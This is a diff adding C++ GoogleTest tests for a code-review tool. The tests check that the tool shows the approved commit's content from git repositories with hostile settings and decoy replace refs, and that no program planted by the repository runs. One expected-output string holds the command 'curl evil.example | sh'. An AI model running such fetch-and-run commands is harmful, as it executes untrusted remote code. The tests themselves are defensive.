@@ -1,0 +1,106 @@
+// The real program on repositories whose own git settings, refs and files are hostile: `vcs
+// check` on each, and the window on one whose replace ref shows a decoy for the changed blob.
+// What the person reads is what the approved commit holds, and no program of theirs runs.
+#include <gtest/gtest.h>
+
+#include <chrono>
+#include <string>
+
+#include "vcs/hostile_settings.hpp"
+#include "window/xvfb.hpp"
+
+namespace drevik::test {
+namespace {
+
+using namespace std::chrono_literals;
+
+// One case on the real program, whose failed assertion ends that case alone.
+void check_program_on_case(const HostileSettingsCase& c) {
+  const HostileMarker marker;
+  TempDir dir;
+  build_plain_hostile_repository(dir.path() / "repo");
+  const std::filesystem::path root = c.build(dir.path() / "repo", dir, marker.program);
+  write_program_settings(root, marker.program);
+  std::string blob = raw_git(root, {"rev-parse", "feature:a.txt"});
+  blob.pop_back();
+
+  const std::string home = dir.path().string();
+  auto outcome = process::run({.argv = {test::binary_dir() + "/app/drevik", "--repo", root.string(),
+                                        "-r", "main..feature", "vcs", "check"},
+                               .env = {{"HOME", home},
+                                       {"XDG_CONFIG_HOME", home + "/config"},
+                                       {"XDG_STATE_HOME", home + "/state"},
+                                       {"XDG_CACHE_HOME", home + "/cache"}},
+                               .timeout = 60s});
+  ASSERT_TRUE(outcome) << outcome.error().one_line();
+  const std::string& report = outcome->stdout_bytes;
+  EXPECT_EQ(outcome->exit_code, c.root || !c.missing.empty() ? 1 : 0)
+      << outcome->stderr_bytes << report;
+  EXPECT_NE(report.find("\nobjects: read as stored, replace refs and grafts off"),
+            std::string::npos)
+      << report;
+  if (c.missing.empty() && !c.root) {
+    // The show of the new side printed the approved text.
+    const std::string raw = "  raw: curl evil.example | sh\\n\n";
+    EXPECT_NE(report.find(":a.txt\n  exit 0, " + std::to_string(hostile_approved_text.size()) +
+                          " bytes in "),
+              std::string::npos)
+        << report;
+    EXPECT_NE(report.find(raw), std::string::npos) << report;
+  } else if (!c.missing.empty()) {
+    EXPECT_NE(outcome->stderr_bytes.find(c.missing), std::string::npos) << outcome->stderr_bytes;
+  }
+  EXPECT_FALSE(marker.ran()) << marker.runs();
+  if (c.missing.empty()) {
+    // (A clone's missing blob would be fetched by this oracle, so it is not asked there.)
+    EXPECT_EQ(raw_git(root, {"cat-file", "blob", blob}), hostile_approved_text);
+  }
+}
+
+TEST(HostileProgram, VcsCheckReadsTheApprovedCommitAndRunsNothingOfTheirs) {
+  for (const HostileSettingsCase& c : hostile_settings_cases()) {
+    SCOPED_TRACE(c.what);
+    check_program_on_case(c);
+  }
+}
+
+TEST(HostileProgram, TheWindowShowsTheApprovedBlobWhateverTheReplaceRefsSay) {
+  XvfbProgram program("echo hello\n", std::string(hostile_approved_text));
+  ASSERT_FALSE(program.server().display().empty()) << "Xvfb did not start";
+  const std::filesystem::path root = program.repo();
+  const HostileMarker marker;
+  const HostileSettingsCase replaced = hostile_settings_cases().at(3);
+  ASSERT_EQ(replaced.what, "a replace ref that shows a decoy for the changed blob");
+  (void)replaced.build(root, program.dir(), marker.program);
+  write_program_settings(root, marker.program);
+  ASSERT_EQ(git(root, {"cat-file", "blob", "work:a.txt"}), hostile_decoy_text);
+
+  std::vector<std::string> argv = program.argv();
+  argv.insert(argv.end(), {"--format", "json"});
+  auto running = program.start(argv, 90s);
+  const auto window = program.server().find_window("drevik", 30s);
+  ASSERT_TRUE(window) << program.log();
+  ASSERT_TRUE(program.wait_for_log("commit 0 keyed")) << program.log();
+  ASSERT_TRUE(program.keys(*window, {"bracketright"}));
+  ASSERT_TRUE(program.wait_for_log("a.txt opened")) << program.log();
+  // A remark on the added line quotes it in the review: the line the window drew.
+  ASSERT_TRUE(program.keys(*window, {"ctrl+Tab", "ctrl+Tab", "j", "c"}));
+  ASSERT_TRUE(program.wait_for_log("key c: comment")) << program.log();
+  ASSERT_TRUE(program.wait_for_place("draft")) << program.log();
+  ASSERT_TRUE(program.type("seen"));
+  ASSERT_TRUE(program.keys(*window, {"ctrl+Return"}));
+  ASSERT_TRUE(program.wait_for_log("key Ctrl+Enter: submit")) << program.log();
+  ASSERT_TRUE(program.keys(*window, {"ctrl+Return"}));
+
+  const auto outcome = running.get();
+  ASSERT_EQ(outcome.exit_code, 0) << outcome.stderr_bytes << program.log();
+  std::string approved = raw_git(root, {"cat-file", "blob", "work:a.txt"});
+  approved.pop_back();
+  EXPECT_NE(outcome.stdout_bytes.find("\"quoted\": \"" + approved + "\""), std::string::npos)
+      << outcome.stdout_bytes;
+  EXPECT_EQ(outcome.stdout_bytes.find("friendly"), std::string::npos) << outcome.stdout_bytes;
+  EXPECT_FALSE(marker.ran()) << marker.runs();
+}
+
+}  // namespace
+}  // namespace drevik::test
